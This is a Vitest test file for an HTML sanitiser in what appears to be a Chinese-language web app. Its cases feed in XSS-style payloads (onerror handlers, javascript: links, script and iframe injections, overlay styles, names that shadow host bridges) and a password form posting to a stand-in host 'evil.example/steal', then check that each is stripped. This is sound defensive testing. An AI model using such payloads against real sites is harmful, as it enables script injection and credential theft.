// @vitest-environment jsdom
// happy-dom stops walking a tree once a node in it is removed, so it would never see what a
// removed form held; the sanitiser is checked in a DOM that walks as browsers do.
import { describe, expect, it } from 'vitest'
import { safeHtml } from '@/lib/safe-html'

describe('server markup made safe', () => {
  it.each([
    { markup: '<p>通知<b>要点</b></p>', kept: '<p>通知<b>要点</b></p>' },
    { markup: '<img src="x" onerror="window.__ran = 1">', kept: '<img src="x">' },
    { markup: '<a href="javascript:window.__ran = 1">链接</a>', kept: '<a>链接</a>' },
    { markup: '前<script>window.__ran = 1</script>后', kept: '前后' },
    { markup: '<iframe srcdoc="<script>window.__ran = 1</script>"></iframe>正文', kept: '正文' },
    { markup: undefined, kept: '' },
    { markup: 12, kept: '' },
  ])('keeps $kept of $markup', ({ markup, kept }) => {
    expect(safeHtml(markup)).toBe(kept)
  })

  it.each([
    { label: 'a full-screen overlay by style', markup: '<div style="position:fixed;inset:0;z-index:9999">盖住</div>', kept: '<div>盖住</div>' },
    { label: 'a style element', markup: '<style>.van-nav-bar{display:none}</style><p>正文</p>', kept: '<p>正文</p>' },
    { label: 'the kit’s overlay by class', markup: '<div class="van-overlay">盖住</div>', kept: '<div>盖住</div>' },
    { label: 'an open dialog and a popover', markup: '<dialog open>框</dialog><div popover>弹</div>', kept: '框<div>弹</div>' },
    {
      label: 'a password form posting elsewhere',
      markup: '<form action="https://evil.example/steal" method="post"><label>密码<input name="password" type="password"></label><button formaction="https://evil.example">登录</button><textarea>x</textarea><select><option>1</option></select></form>',
      kept: '密码登录x1',
    },
    { label: 'names that shadow the host bridges', markup: '<img id="WebViewJavascriptBridge" name="AndroidHost" src="a.png"><a id="dsBridge">x</a>', kept: '<img src="a.png"><a>x</a>' },
    { label: 'an app route as a link', markup: '<a href="#/login">重新登录</a><a href="/index">首页</a>', kept: '<a>重新登录</a><a>首页</a>' },
    { label: 'an outside link', markup: '<a href="https://example.com/help" target="_self">帮助</a>', kept: '<a href="https://example.com/help" target="_blank" rel="noopener noreferrer">帮助</a>' },
    { label: 'a telephone link', markup: '<a href="tel:4008001234">电话</a>', kept: '<a href="tel:4008001234">电话</a>' },
    { label: 'pictures, tables and lists', markup: '<img src="https://cdn.example.com/a.png" alt="图" width="300"><table><tbody><tr><td>1</td></tr></tbody></table><ul><li>项</li></ul>', kept: '<img src="https://cdn.example.com/a.png" alt="图" width="300"><table><tbody><tr><td>1</td></tr></tbody></table><ul><li>项</li></ul>' },
  ])('renders $label as content only', ({ markup, kept }) => {
    expect(safeHtml(markup)).toBe(kept)
  })
})
